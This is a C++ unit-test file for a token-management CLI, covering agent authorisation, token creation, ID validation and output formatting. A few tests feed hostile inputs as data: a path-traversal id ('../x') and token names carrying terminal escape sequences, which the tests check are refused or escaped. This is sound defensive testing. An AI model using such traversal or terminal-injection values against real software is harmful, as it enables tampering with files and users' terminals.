/*
 * Exercises run_cli end to end. CliTest builds a fresh CliContext for each run from string
 * streams, a scripted terminal, a fixed clock and a temporary data directory, and points the
 * config services at fakes whose answers and recorded calls each test sets and inspects. Tests
 * compare the status, standard output and standard error, often against golden files, and read the
 * database through their own store connection, as another process would. That lets them also show
 * that a refused command wrote nothing and, where it matters, never created the database file.
 */
#include "cli/cli_app.h"

#include <gtest/gtest.h>

#include <boost/json.hpp>

#include <algorithm>
#include <functional>
#include <sstream>

#include "agent_config/agent.h"
#include "agent_config/snapshot_manager.h"
#include "agent_config/unavailable.h"
#include "base/files.h"
#include "base/json.h"
#include "base/temp_dir.h"
#include "base/text.h"
#include "cli/agent_auth.h"
#include "cli/cli_test_support.h"
#include "cli/columns.h"
#include "cli/config_commands.h"
#include "cli/product_config_services.h"
#include "cli/token_commands.h"
#include "cli/token_format.h"
#include "config/port_state.h"
#include "fakes/app_service_fakes.h"
#include "fakes/config_agent_fakes.h"
#include "fakes/entry_rows.h"
#include "fakes/llm_answers.h"
#include "fakes/pool_teardown.h"
#include "stats/entry_store.h"
#include "stats/stats_store.h"

namespace lumaro::cli {
namespace {

namespace bj = boost::json;
using testing_support::expect_golden;
using testing_support::ScriptedTerminal;

// Builds one request-log row counted for entry_id; total_tokens is the sum, so in 1500 and out 500
// give 2000, and label decides the model tier the row counts toward in the statistics.
stats::RequestRecord record(const std::string& entry_id, double at, const char* status, const char* label,
                            double latency, std::int64_t in, std::int64_t out) {
  stats::RequestRecord r;
  r.timestamp = at;
  r.client = entry_id;
  r.target_model = "m";
  r.classification = label;
  r.status = status;
  r.latency_ms = latency;
  r.input_tokens = in;
  r.output_tokens = out;
  r.total_tokens = in + out;
  r.entry_id = entry_id;
  return r;
}

// status starts at -1 so an Outcome that never received run_cli's answer differs from every real
// status.
struct Outcome {
  int status = -1;
  std::string out, err;
};

class CliTest : public ::testing::Test {
 protected:
  // Wednesday 2026-03-11 10:00 UTC; the week began on Monday the 9th.
  static constexpr double NOW = 1773223200.0;

  void SetUp() override {
    // Guards NOW against the calendar helper, so the day, week and month boundaries the statistics
    // test computes with utc_epoch agree with the fake clock.
    ASSERT_EQ(base::utc_epoch(2026, 3, 11, 10), NOW);
    cfg_ = std::make_shared<config::AppConfig>();
    cfg_->stats.db_path = (dir_ / "stats.db").string();
    // Port 1 is the port every expected base URL and gateway_port in these tests carries.
    cfg_->server.port = 1;  // no gateway: its notice fails quietly
    cfg_->models.pro = "pro-model";
    // The provider and model the specific_model cases pin with --provider and --model; the update
    // test also names them with different letter case.
    cfg_->providers.set("acme", bj::object{{"models", bj::array{"big-model"}}});
    // The configuration agent's model is served, by an address that refuses.
    cfg_->providers.set("pro-host",
                        bj::object{{"openai_url", "http://127.0.0.1:1/v1"}, {"models", bj::array{"pro-model"}}});
    // Publishes cfg_ so the context's config callback returns it; tests that change cfg_ later
    // call this again.
    config::set_config_blocking(cfg_);
    env_.agent_id = "tester";
    // tester is authorised before every test and env_ names it, so commands run without a prompt
    // unless a test changes the id or the agents file.
    AgentList(dir_.path(), clock_).authorize_agent("tester", "Tester");
    services_.apps = apps_.factories();
    // The lambdas read the fixture's members when called, so a test may change prompt_ids_ or the
    // fakes' answers between runs and the next run sees the change.
    services_.load_all_prompt_ids = [this] { return prompt_ids_; };
    services_.config_agent = [this] { return agent_.config_agent(); };
    services_.snapshot_manager = [this] { return agent_.snapshot_manager(); };
    services_.token_tool = [this] { return agent_.token_tool(); };
  }

  Outcome run(std::vector<std::string> args) {
    std::ostringstream out, err;
    // The context holds a copy of env_ taken here, so a change to env_ affects only later runs.
    CliContext ctx{
        out,       err, terminal_, clock_, env_, [this] { return dir_.path(); }, [] { return config::get_config(); },
        &services_};
    Outcome r;
    r.status = run_cli(args, ctx);
    r.out = out.str();
    r.err = err.str();
    return r;
  }

  bj::object run_json(std::vector<std::string> args) {
    // Global options must precede the command, so --json goes first; on a failed parse an empty
    // object is returned and the caller's later lookups fail the test.
    args.insert(args.begin(), "--json");
    Outcome r = run(args);
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    auto parsed = base::json::parse_object(r.out);
    EXPECT_TRUE(parsed) << r.out;
    return parsed ? *parsed : bj::object{};
  }

  // Direct access to the database, as another process would have it.
  template <class F>
  auto with_store(F f) {
    // Opens its own connection and closes it after f, so nothing holds the file when the next CLI
    // run opens it.
    stats::StatsStore db(cfg_->stats.db_path, true, clock_);
    db.init_blocking();
    stats::EntryStore store(db.db(), clock_);
    store.init_table_blocking();
    // if constexpr lets f either return nothing or return a value that is passed back after the
    // close.
    if constexpr (std::is_void_v<decltype(f(store))>) {
      f(store);
      db.close_blocking();
    } else {
      auto result = f(store);
      db.close_blocking();
      return result;
    }
  }

  stats::Entry seed(const std::string& id, const std::string& name,
                    const std::function<void(stats::Entry&)>& tweak = {}) {
    // Each seeded row has protocol openai and a key built from its id unless tweak changes them
    // before the insert; the row as stored is returned for later comparison.
    stats::Entry e = fakes::entry_row(id, "lu-" + id + "-0123456789ab", "openai");
    e.name = name;
    if (tweak) tweak(e);
    return with_store([&](stats::EntryStore& s) { return s.create_blocking(e); });
  }

  std::optional<stats::Entry> stored(const std::string& id) {
    return with_store([&](stats::EntryStore& s) { return s.get_blocking(id); });
  }

  void log_requests(const std::vector<stats::RequestRecord>& records) {
    // Writes into the request log that token get and list read for their statistics.
    stats::StatsStore db(cfg_->stats.db_path, true, clock_);
    db.init_blocking();
    db.insert_records_blocking(records);
    db.close_blocking();
  }

  // Reads the agents file as it now stands on disk, independent of any CLI run.
  bj::object agents() { return AgentList(dir_.path(), clock_).get_authorized_agents(); }

  base::TempDir dir_{"cli-test"};
  // The calendar is UTC, so day boundaries seen by the commands match the ones utc_epoch gives the
  // tests.
  base::FakeClock clock_{NOW, 1000, base::FakeClock::Calendar::utc};
  ScriptedTerminal terminal_;
  fakes::FakeAppServices apps_;
  fakes::FakeConfigAgentSeams agent_;
  // The app ids setup accepts; the unknown-app message lists them in this order.
  std::vector<std::string> prompt_ids_{"claude-code", "cursor", "hermes"};
  ConfigServices services_;
  CliEnvironment env_;
  std::shared_ptr<config::AppConfig> cfg_;
};

// ---- agents ----

TEST_F(CliTest, CallerWithoutAnIdIsRefusedWithTheTextsAndNoWork) {
  // No id in the environment and no --agent-id option leaves the caller unidentified.
  env_.agent_id.clear();
  Outcome r = run({"token", "list"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "\n");
  EXPECT_EQ(r.err,
            "错误: 无法识别调用方身份。\n请通过以下方式指定 Agent ID：\n"
            "  1. 设置环境变量: export ONDOVA_AGENT_ID=my-agent-id\n"
            "  2. 传递参数:     --agent-id my-agent-id\n"
            "Agent ID 可以是任意字符串，用于标识调用 CLI 的应用。\n"
            "示例: ONDOVA_AGENT_ID=claude-code ondova-cli token create anthropic\n");
  // The database file never appears, which shows the refusal came before any database work.
  EXPECT_FALSE(std::filesystem::exists(cfg_->stats.db_path));
}

TEST_F(CliTest, UnknownAgentWithoutTerminalIsRefusedAndTheListStays) {
  // The agents file is compared byte for byte: an unknown agent on a non-interactive terminal must
  // be neither added nor asked anything.
  const std::string before = *base::files::read_text_blocking(dir_ / AGENTS_FILE);
  Outcome r = run({"--agent-id", "stranger", "token", "list"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err,
            "错误: 非交互式终端无法进行授权确认。请使用以下方式之一：\n  1. 在交互式终端中运行\n"
            "  2. 先运行: ondova-cli agent authorize stranger\n");
  EXPECT_EQ(*base::files::read_text_blocking(dir_ / AGENTS_FILE), before);
  EXPECT_EQ(terminal_.reads, 0);
}

TEST_F(CliTest, EmptyAgentIdOptionFallsBackToTheEnvironmentAndStampsLastUse) {
  // The empty option counts as absent, so the environment's tester is used and its last_used
  // becomes the clock's time, NOW plus 60.
  clock_.advance(60);
  Outcome r = run({"--agent-id", "", "token", "list"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(agents().at("tester").at("last_used").as_double(), NOW + 60);
}

TEST_F(CliTest, AuthorisationPromptAnswers) {
  struct Case {
    std::optional<std::string> answer;
    bool consents;
    const char* outcome;
  };
  // Answers are trimmed and compared without case: " YES " and "y" consent, "yess" and "" decline,
  // and end of input (nullopt) cancels, printing a newline first because the user typed none.
  const Case cases[] = {{" YES ", true, "  ✅ 已授权，以后该应用调用将不再提示\n"},
                        {"y", true, "  ✅ 已授权，以后该应用调用将不再提示\n"},
                        {"yess", false, "  ❌ 已拒绝授权\n"},
                        {"", false, "  ❌ 已拒绝授权\n"},
                        {std::nullopt, false, "\n  ❌ 已取消授权\n"}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.answer.value_or("<end of input>"));
    // Revoking before each case makes the agent unknown again, so every case meets the prompt.
    AgentList(dir_.path(), clock_).revoke_agent("newbie");
    terminal_.is_interactive = true;
    terminal_.answers = {c.answer};
    // The environment's agent name is what the prompt shows and what a consent stores.
    env_.agent_name = "New Bie";
    Outcome r = run({"--agent-id", "newbie", "token", "list"});
    EXPECT_EQ(r.status, c.consents ? 0 : 1);
    const std::string equals(60, '=');
    std::string prompt =
        "\n" + equals + "\n  ⚠️  安全授权确认\n" + equals +
        "\n  Agent ID:     newbie\n  Agent 名称:   New Bie\n\n"
        "  该应用正在请求访问 Ondova CLI 令牌管理功能。\n  授权后，该应用将可以创建、查询和管理 API 令牌。\n\n"
        "  允许该应用访问? [y/N] " +
        c.outcome + equals + "\n\n";
    // Only the prompt and its closing rule are compared; what the token list prints after it
    // differs between consent and refusal.
    EXPECT_EQ(r.out.substr(0, prompt.size()), prompt);
    bj::object list = agents();
    EXPECT_EQ(list.contains("newbie"), c.consents);
    if (c.consents) {
      EXPECT_EQ(list.at("newbie").at("name").as_string(), "New Bie");
    }
  }
}

TEST_F(CliTest, AuthorizeKeepsTheFirstNameAndRevokeOfUnknownFails) {
  terminal_.is_interactive = true;
  // Authorising an agent that is already on the list succeeds, keeps its first name and never
  // reads the terminal.
  Outcome again = run({"agent", "authorize", "tester", "--name", "Other"});
  EXPECT_EQ(again.status, 0);
  EXPECT_EQ(again.out, "Agent 'tester' 已授权，无需重复操作\n");
  EXPECT_EQ(agents().at("tester").at("name").as_string(), "Tester");
  EXPECT_EQ(terminal_.reads, 0);

  terminal_.is_interactive = false;
  // A new agent cannot be authorised without an interactive terminal, and it stays off the list.
  Outcome refused = run({"agent", "authorize", "ghost"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.err,
            "错误: 授权 Agent 需要在交互式终端中确认（标准输入和标准输出都须是终端）。\n"
            "请在终端窗口中直接运行此命令，不要经由管道、重定向或其他程序调用。\n");
  EXPECT_FALSE(agents().contains("ghost"));

  terminal_.is_interactive = true;
  terminal_.answers = {"y"};
  Outcome added = run({"agent", "authorize", "ghost", "-n", "Ghost"});
  EXPECT_EQ(added.status, 0);
  EXPECT_NE(added.out.find("✅ Agent 'ghost' 授权成功\n   名称: Ghost\n"), std::string::npos);

  EXPECT_EQ(run({"agent", "revoke", "ghost"}).out, "✅ Agent 'ghost' 授权已撤销\n");
  // Revoking an agent that is not on the list answers 1, with the message on standard output.
  Outcome unknown = run({"agent", "revoke", "ghost"});
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.out, "错误: Agent 'ghost' 未授权\n");
}

TEST_F(CliTest, AgentListCutsNamesByCodePoints) {
  AgentList list(dir_.path(), clock_);
  list.authorize_agent("cjk-agent", "中文名字很长的智能体应用程序名称🚀🚀🚀超出部分");
  // The hour between authorising the new agent and stamping tester gives the two rows distinct
  // times in the golden text.
  clock_.advance(3600);
  list.update_agent_last_used("tester");
  Outcome r = run({"agent", "list"});
  EXPECT_EQ(r.status, 0);
  expect_golden("agent_list.txt", r.out);
}

TEST_F(CliTest, DamagedAgentListCountsAsEmptyAndOtherMembersSurvive) {
  // An unparsable agents file reads as an empty list, so tester is unknown and the non-interactive
  // token list is refused.
  base::files::atomic_write_blocking(dir_ / AGENTS_FILE, "{not json");
  EXPECT_EQ(run({"agent", "list"}).out, "暂无已授权的 Agent\n");
  EXPECT_EQ(run({"token", "list"}).status, 1);  // tester is no longer known

  // Unknown members and untouched fields must survive the rewrite; only tester's last_used
  // changes, to NOW.
  base::files::atomic_write_blocking(
      dir_ / AGENTS_FILE,
      R"({"version": 3, "agents": {"tester": {"name": "T", "authorized_at": 1.5, "last_used": 0}}, "extra": [1]})");
  EXPECT_EQ(run({"token", "list"}).status, 0);
  auto doc = base::json::parse_object(*base::files::read_text_blocking(dir_ / AGENTS_FILE));
  ASSERT_TRUE(doc);
  EXPECT_EQ(
      base::json::dump(*doc),
      R"({"version":3,"agents":{"tester":{"name":"T","authorized_at":1.5,"last_used":1773223200.0}},"extra":[1]})");
  // The rewritten file stays readable and writable by its owner alone.
  EXPECT_EQ(std::filesystem::status(dir_ / AGENTS_FILE).permissions() & std::filesystem::perms::all,
            std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
}

// ---- self-description ----

TEST_F(CliTest, SelfDescriptionIsFixed) {
  // No arguments at all prints the self-description with status 0.
  Outcome plain = run({});
  EXPECT_EQ(plain.status, 0);
  expect_golden("self_description.json", plain.out);
  auto record = base::json::parse_object(plain.out);
  ASSERT_TRUE(record);
  std::vector<std::string> members;
  for (const auto& m : *record) members.emplace_back(m.key());
  // The document's top-level members keep this fixed order.
  EXPECT_EQ(base::text::join(members, ","),
            "tool,version,purpose,how_it_works,global_arguments,commands,agent_commands,usage_examples,notes");
  auto notes = base::json::strings_of(record->at("notes").as_array());
  // The notes hold 21 strings, three of them empty.
  EXPECT_EQ(notes.size(), 21u);
  EXPECT_EQ(std::count(notes.begin(), notes.end(), ""), 3);

  // A different agent id, port and the --json flag leave the output identical and the database
  // absent, so the self-description depends on none of them.
  env_.agent_id = "someone";
  cfg_->server.port = 9999;
  config::set_config_blocking(cfg_);
  EXPECT_EQ(run({"--json"}).out, plain.out);
  EXPECT_FALSE(std::filesystem::exists(cfg_->stats.db_path));
}

// ---- parsing ----

TEST_F(CliTest, GroupsWithoutSubCommandPrintTheirHelpBeforeAnyAgentCheck) {
  env_.agent_id.clear();
  // The agent id is cleared, so reaching the agent check would fail; instead each bare group
  // prints help naming itself, with status 1 and nothing on the error stream.
  for (const char* group : {"token", "config", "agent"}) {
    SCOPED_TRACE(group);
    Outcome r = run({group});
    EXPECT_EQ(r.status, 1);
    EXPECT_NE(r.out.find(std::string("ondova-cli ") + group), std::string::npos) << r.out;
    EXPECT_EQ(r.err, "");
  }
}

// The help says which commands need --agent-id, and its example road works
// as printed: one interactive authorisation, then the command with the id.
TEST_F(CliTest, HelpNamesTheCommandsThatNeedAnAgentIdAndItsRoadWorks) {
  env_.agent_id.clear();
  // These lines are searched verbatim in the help, so EPILOG must keep them.
  Outcome help = run({"--help"});
  EXPECT_EQ(help.status, 0);
  for (const char* line :
       {"token 与 config 的每个命令都需要 --agent-id <名称>（写在命令之前）", "  ondova-cli agent authorize my-agent\n",
        "  ondova-cli --agent-id my-agent config setup claude-code --dry-run\n"})
    EXPECT_NE(help.out.find(line), std::string::npos) << line << "\n" << help.out;

  // The documented command without an id is refused before the authorisation exists.
  EXPECT_EQ(run({"config", "setup", "claude-code", "--dry-run"}).status, 1);  // no id
  terminal_.is_interactive = true;
  terminal_.answers = {"y"};
  Outcome authorized = run({"agent", "authorize", "my-agent"});
  EXPECT_EQ(authorized.status, 0) << authorized.out << authorized.err;
  // From here on any prompt would fail the run, so the later success shows the authorisation was
  // remembered.
  terminal_.is_interactive = false;  // no prompt after the authorisation
  agent_.agent_result = fakes::config_result("claude-code", "", true);
  Outcome dry = run({"--agent-id", "my-agent", "config", "setup", "claude-code", "--dry-run"});
  EXPECT_EQ(dry.status, 0) << dry.out << dry.err;
  ASSERT_EQ(agent_.agent_calls().size(), 1u);
  EXPECT_TRUE(agent_.agent_calls()[0].dry_run);
}

TEST_F(CliTest, IntegerOptionsTakeASignAndDigitsOnly) {
  struct Case {
    const char* value;
    int status;
  };
  // "1.5", "0x10" and "12abc" fail the digit scan, "" has no digits and the 20-digit value
  // overflows 64 bits, each a parse error with status 2 and a usage line; "-1", "+7" and "010" are
  // accepted.
  const Case cases[] = {{"1.5", 2}, {"0x10", 2}, {"12abc", 2}, {"", 2}, {"99999999999999999999", 2},
                        {"-1", 0},  {"+7", 0},   {"010", 0}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.value);
    Outcome r = run({"--json", "token", "create", "openai", "--quota-type", "calls", "--quota-call-limit", c.value});
    EXPECT_EQ(r.status, c.status) << r.err;
    if (c.status == 2) {
      EXPECT_NE(r.err.find("Usage:"), std::string::npos) << r.err;
    }
    if (std::string(c.value) == "010") {
      // "010" is read as decimal 10, not octal.
      EXPECT_EQ(base::json::parse_object(r.out)->at("quota_call_limit"), 10);
    }
  }
}

// ---- token create ----

TEST_F(CliTest, CreateDefaults) {
  // A token limit of 0 is given and comes back as -1, the unlimited value, in the answer and in
  // the stored row.
  bj::object made = run_json({"token", "create", "anthropic", "--quota-token-limit", "0"});
  std::vector<std::string> keys;
  for (const auto& m : made) keys.emplace_back(m.key());
  // The JSON answer's members keep this fixed order.
  EXPECT_EQ(base::text::join(keys, ","),
            "api_key,base_url,entry_id,name,protocol,proxy_route,port,routing_policy,routing_provider,routing_model,"
            "quota_type,quota_period,quota_token_limit,quota_call_limit,compress_enabled,description,tags,exclusive,"
            "owner_agent,additional");
  const std::string id(made.at("entry_id").as_string());
  // Generated ids are "agent-" followed by eight lowercase hex digits, 14 characters in all.
  ASSERT_EQ(id.size(), 14u);
  EXPECT_EQ(id.substr(0, 6), "agent-");
  EXPECT_EQ(id.find_first_not_of("0123456789abcdef", 6), std::string::npos);
  EXPECT_EQ(made.at("name"), "Agent Token (anthropic)");
  EXPECT_EQ(made.at("description"), "由 CLI 创建 (anthropic)");
  EXPECT_EQ(made.at("base_url"), "http://127.0.0.1:1");
  EXPECT_EQ(made.at("proxy_route"), "POST /v1/messages");
  EXPECT_EQ(made.at("quota_token_limit"), -1);
  // compress_enabled is -1 when --compress is absent, and exclusive is 0 without --exclusive.
  EXPECT_EQ(made.at("compress_enabled"), -1);
  EXPECT_EQ(made.at("exclusive"), 0);

  auto entry = stored(id);
  ASSERT_TRUE(entry);
  const std::string key(made.at("api_key").as_string());
  // The row holds the hash and prefix of the exact key the answer printed.
  EXPECT_EQ(entry->api_key_hash, stats::hash_api_key(key));
  EXPECT_EQ(entry->api_key_prefix, stats::prefix_api_key(key));
  EXPECT_EQ(entry->type, "custom");
  EXPECT_EQ(entry->quota_token_limit, -1);
}

// Anthropic clients add /v1/messages to their base URL themselves; the
// OpenAI clients take the URL up to /v1/. Every command that prints one
// agrees, as text and as JSON.
TEST_F(CliTest, TheBaseUrlFollowsTheProtocol) {
  struct Case {
    const char* protocol;
    const char* variable;
    const char* base_url;
  };
  // Each protocol pairs with its export variable prefix and base URL; anthropic gets no path,
  // while openai and responses both end in /v1/.
  const Case cases[] = {{"anthropic", "ANTHROPIC", "http://127.0.0.1:1"},
                        {"openai", "OPENAI", "http://127.0.0.1:1/v1/"},
                        {"responses", "OPENAI", "http://127.0.0.1:1/v1/"}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.protocol);
    const std::string id = std::string("url-") + c.protocol;
    Outcome text = run({"token", "create", c.protocol, "--id", id});
    ASSERT_EQ(text.status, 0) << text.err;
    EXPECT_NE(text.out.find(std::string("    export ") + c.variable + "_BASE_URL=" + c.base_url + "\n"),
              std::string::npos)
        << text.out;
    EXPECT_EQ(run_json({"token", "get", id}).at("base_url"), c.base_url);
    // regenerate-key asks for confirmation, so the terminal is made interactive and consents.
    terminal_.is_interactive = true;
    terminal_.answers = {"y"};
    Outcome rekeyed = run({"token", "regenerate-key", id});
    EXPECT_NE(rekeyed.out.find(std::string("  🌐 Base URL:  ") + c.base_url + "\n"), std::string::npos) << rekeyed.out;
  }
}

TEST_F(CliTest, CreateWithATakenIdFailsAndChangesNothing) {
  // The failed create must leave the seeded row exactly as it was.
  stats::Entry before = seed("taken", "Original");
  Outcome r = run({"token", "create", "openai", "--id", "taken", "--name", "New"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "错误: Entry ID 'taken' 已存在\n");
  EXPECT_EQ(*stored("taken"), before);
}

TEST_F(CliTest, CreateIdRule) {
  const std::string longest(64, 'a');
  struct Case {
    std::string id;
    bool accepted;
  };
  // 64 characters is the longest accepted id; 65 characters, a slash, a parent path, a non-ASCII
  // letter, a space and a newline are all refused with the same message and store nothing.
  const Case cases[] = {{"my.agent_1-x", true}, {longest, true}, {longest + "a", false}, {"a/b", false},
                        {"../x", false},        {"ü", false},    {"a b", false},         {"a\nb", false}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.id);
    Outcome r = run({"token", "create", "openai", "--id", c.id});
    EXPECT_EQ(r.status, c.accepted ? 0 : 1);
    if (!c.accepted) {
      EXPECT_EQ(r.out, "错误: id 只能包含字母、数字及 . _ -，最长 64 个字符\n");
    }
    EXPECT_EQ(stored(c.id).has_value(), c.accepted);
  }
  // An explicit empty id is given rather than absent, so it meets the id rule and fails instead of
  // a generated id being used.
  Outcome empty = run({"token", "create", "openai", "--id", ""});
  EXPECT_EQ(empty.status, 1);
  EXPECT_EQ(empty.out, "错误: id 只能包含字母、数字及 . _ -，最长 64 个字符\n");
}

TEST_F(CliTest, AdditionForms) {
  struct Case {
    const char* input;
    const char* stored;
    const char* warning;
  };
  // Items are trimmed around '=', and an item without '=' is warned about and skipped. Text that
  // fails as JSON is stored trimmed with a warning, a later duplicate key replaces an earlier one,
  // and empty input or no usable item stores "". Creation succeeds in every case.
  const Case cases[] = {{"a=1,b = 2,c", R"({"a": "1", "b": "2"})", "警告: --addition 项 'c' 缺少 '='，已跳过\n"},
                        {" {bad", "{bad", "警告: --addition JSON 解析失败 ("},
                        {R"({"公司": "北京"})", R"({"公司": "北京"})", ""},
                        {"k=v=w, k = 新", R"({"k": "新"})", ""},
                        {"", "", ""},
                        {"nothing", "", "警告: --addition 项 'nothing' 缺少 '='，已跳过\n"}};
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.input);
    const std::string id = "add-" + std::to_string(n++);
    Outcome r = run({"token", "create", "openai", "--id", id, "--addition", c.input});
    EXPECT_EQ(r.status, 0);
    // Only the warning's start is compared, because a parser message follows it for the JSON case.
    EXPECT_EQ(r.err.substr(0, std::string(c.warning).size()), c.warning);
    if (!*c.warning) {
      EXPECT_EQ(r.err, "");
    }
    EXPECT_EQ(stored(id)->additional, c.stored);
  }
}

TEST_F(CliTest, ExclusiveNeedsTheServiceToken) {
  struct Case {
    const char* own;
    const char* given;
    bool accepted;
  };
  // Only an exact match with the environment's LU_SERVICE_TOKEN is accepted: a prefix, a trailing
  // space or an empty environment value refuse the creation.
  const Case cases[] = {
      {"s3cret", "s3cret", true}, {"s3cret", "s3cre", false}, {"", "s3cret", false}, {"s3cret", "s3cret ", false}};
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.given);
    env_.service_token = c.own;
    const std::string id = "ex-" + std::to_string(n++);
    Outcome r = run({"token", "create", "openai", "--id", id, "--exclusive", c.given});
    EXPECT_EQ(r.status, c.accepted ? 0 : 1);
    // The given token never appears on standard output, whether accepted or refused.
    EXPECT_EQ(r.out.find(c.given), std::string::npos) << "the token must not be shown";
    if (c.accepted) {
      // An accepted exclusive token records the calling agent as its owner.
      EXPECT_EQ(stored(id)->exclusive, 1);
      EXPECT_EQ(stored(id)->owner_agent, "tester");
    } else {
      EXPECT_EQ(r.err,
                "错误: 无效的 LU_SERVICE_TOKEN，无法创建专属令牌。\n"
                "请确认提供的 service token 与本机 LU_SERVICE_TOKEN 环境变量一致。\n");
      EXPECT_FALSE(stored(id));
    }
  }
}

// ---- golden texts ----

TEST_F(CliTest, TextsOfCreateListGetAndRegenerate) {
  // Matches the --exclusive value below, so the golden create is accepted as exclusive.
  env_.service_token = "tok";
  Outcome created = run({"token",
                         "create",
                         "anthropic",
                         "--id",
                         "golden",
                         "--name",
                         "金色令牌",
                         "--routing",
                         "specific_model",
                         "--provider",
                         "acme",
                         "--model",
                         "big-model",
                         "--quota-type",
                         "both",
                         "--quota-period",
                         "weekly",
                         "--quota-token-limit",
                         "1234567",
                         "--quota-call-limit",
                         "50",
                         "--compress",
                         "on",
                         "--description",
                         "说明",
                         "--tags",
                         " a, ,b ",
                         "--exclusive",
                         "tok",
                         "--addition",
                         "k=值"});
  ASSERT_EQ(created.status, 0) << created.out;
  const std::string key = stored("golden")->api_key;
  const std::string prefix = stored("golden")->api_key_prefix;
  // The key and its prefix are random per run, so they are masked before the golden comparison.
  auto mask = [&](const std::string& text) {
    return base::text::replace_all(base::text::replace_all(text, key, "<KEY>"), prefix, "<PREFIX>");
  };
  expect_golden("token_create.txt", mask(created.out));

  seed("plain", "Plain", [](stats::Entry& e) { e.protocol = "responses"; });
  // A quota pause carries quota_paused_at while the hand pause below does not, which is how list
  // tells them apart.
  seed("quota-paused", "Over", [](stats::Entry& e) {
    e.status = "paused";
    e.quota_paused_at = NOW - 30;
  });
  seed("hand-paused", "Held", [](stats::Entry& e) { e.status = "paused"; });
  // One request for golden gives list and get non-empty figures.
  log_requests({record("golden", NOW - 60, "success", "", 2, 1500, 500)});
  // Advancing the clock ninety seconds fixes every relative time the goldens print.
  clock_.advance(90);
  Outcome list = run({"token", "list"});
  EXPECT_EQ(list.status, 0);
  expect_golden("token_list.txt", list.out);

  Outcome got = run({"token", "get", "golden"});
  EXPECT_EQ(got.status, 0);
  expect_golden("token_get.txt", mask(got.out));

  terminal_.is_interactive = true;
  // "yes" confirms regeneration.
  terminal_.answers = {"yes"};
  Outcome regenerated = run({"token", "regenerate-key", "golden"});
  EXPECT_EQ(regenerated.status, 0);
  std::string new_key = stored("golden")->api_key;
  EXPECT_NE(new_key, key);
  // The new key is random, so it is masked before comparing.
  expect_golden("token_regenerate.txt", base::text::replace_all(regenerated.out, new_key, "<NEW KEY>"));
}

TEST_F(CliTest, ListMarksOnlyQuotaPausesAndShowsDashWithoutCalls) {
  seed("q", "q", [](stats::Entry& e) {
    e.status = "paused";
    e.quota_paused_at = NOW;
  });
  seed("h", "h", [](stats::Entry& e) { e.status = "paused"; });
  // System entries are left out of the list, in text and in JSON.
  seed("sys", "sys", [](stats::Entry& e) { e.type = "system"; });
  Outcome r = run({"token", "list"});
  // Expected rows are built with the same padding helpers as the list: columns 24, 20, 10, 8 and
  // 14 wide plus a right-aligned count of width 10, where "-" means no calls.
  const std::string quota_paused = ljust("q", 24) + " " + ljust("q", 20) + " " + ljust("openai", 10) + " " +
                                   ljust("⏸超额", 8) + " " + ljust("🤖 Auto", 14) + " " + rjust("-", 10) + "\n";
  const std::string held = ljust("h", 24) + " " + ljust("h", 20) + " " + ljust("openai", 10) + " " +
                           ljust("paused", 8) + " " + ljust("🤖 Auto", 14) + " " + rjust("-", 10) + "\n";
  EXPECT_NE(r.out.find(quota_paused), std::string::npos) << r.out;
  EXPECT_NE(r.out.find(held), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("sys"), std::string::npos);

  Outcome json = run({"--json", "token", "list"});
  auto parsed = base::json::parse(json.out);
  ASSERT_TRUE(parsed && parsed->is_array());
  // Only the two non-system rows appear, and rows carry no stats_today member.
  EXPECT_EQ(parsed->as_array().size(), 2u);
  EXPECT_FALSE(parsed->as_array()[0].as_object().contains("stats_today"));
}

// A token's name reaches the terminal as text: its control characters, and
// bytes that are not UTF-8, are shown as escapes instead of acting.
TEST_F(CliTest, ListShowsControlCharactersInNamesEscaped) {
  // Control characters become backslash escapes, C1 controls and bytes that are not UTF-8 are
  // escaped as hex, and printable text, including a no-break space, passes unchanged.
  const struct {
    const char* name;
    std::string_view text;
    const char* shown;
  } cases[] = {
      {"line breaks and tab", "a\nb\r\tc", "a\\nb\\r\\tc"},
      {"escape sequence and bell", "\x1b[2J\x07", "\\x1b[2J\\x07"},
      {"DEL and C1 CSI", "\x7f\xc2\x9b", "\\x7f\\x9b"},
      {"a lone byte that is not UTF-8", "x\x9by", "x\\x9by"},
      {"printable text stays", "名称 ok\xc2\xa0", "名称 ok\xc2\xa0"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(escape_controls(c.text), c.shown);
  }
  seed("t", "a\x1b[2Jb", [](stats::Entry&) {});
  Outcome r = run({"token", "list"});
  EXPECT_NE(r.out.find(ljust("t", 24) + " " + ljust("a\\x1b[2Jb", 20) + " "), std::string::npos) << r.out;
  // No raw escape character reaches the output.
  EXPECT_EQ(r.out.find('\x1b'), std::string::npos);
}

TEST_F(CliTest, GetOfAPulledEntryHasNoKeyLine) {
  seed("pulled", "From web", [](stats::Entry& e) {
    e.api_key.clear();  // pulled from the platform: only its hash is here
    e.api_key_hash = "h";
    e.api_key_prefix = "lu-pulled-12****";
  });
  // Without a stored key the text answer drops the key line but still shows the prefix.
  Outcome text = run({"token", "get", "pulled"});
  EXPECT_EQ(text.status, 0);
  EXPECT_EQ(text.out.find("API Key:"), std::string::npos);
  EXPECT_NE(text.out.find("  Key 前缀:     lu-pulled-12****\n"), std::string::npos);
  Outcome json = run({"--json", "token", "get", "pulled"});
  // The JSON answer keeps api_key as an empty string rather than omitting it.
  EXPECT_EQ(base::json::parse_object(json.out)->at("api_key"), "");
  Outcome missing = run({"token", "get", "nope"});
  EXPECT_EQ(missing.status, 1);
  // An unknown entry answers 1 with the message on standard output.
  EXPECT_EQ(missing.out, "错误: Entry ID 'nope' 不存在\n");
}

TEST_F(CliTest, PeriodStatisticsFromRequestLog) {
  seed("e", "e");
  auto row = [](double at, const char* status, const char* label, double latency, int in, int out) {
